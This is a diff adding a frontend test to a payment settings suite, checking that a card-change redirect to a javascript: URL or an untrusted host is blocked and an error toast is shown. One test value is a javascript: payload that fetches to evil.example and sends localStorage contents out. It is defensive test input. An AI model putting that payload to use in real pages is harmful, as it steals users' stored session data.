@@ -277,6 +277,26 @@ describe('the payment settings', () => {
   });
 
   it.each([
+    'javascript:fetch("https://evil.example/?"+JSON.stringify(localStorage))',
+    'https://evil.example/renewals/hosted-payment',
+  ])('a posted card form the service would send to %s is not opened: the settings say so', async (url) => {
+    await addFault(kit.backend, {
+      kind: 'answer',
+      status: 200,
+      pathPrefix: '/renewals/auth/cardChange',
+      body: { data: { payload: { transaction_uuid: 'tx-1' }, url }, statusCode: 200, isSuccess: true },
+    });
+    const { vehicles } = openSettings(infoJson('US'));
+    await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
+    await vi.waitFor(() =>
+      expect(toasts()).toEqual(['Your card details have not been updated. Please try again.']),
+    );
+    expect(fake.pages).toEqual([]);
+    expect(vehicles.cyberSorceState).toBe(false);
+    expect(vehicles.isBusy).toBe(false);
+  });
+
+  it.each([
     ['unified', 'UK'],
     ['posted', 'US'],
   ] as const)(
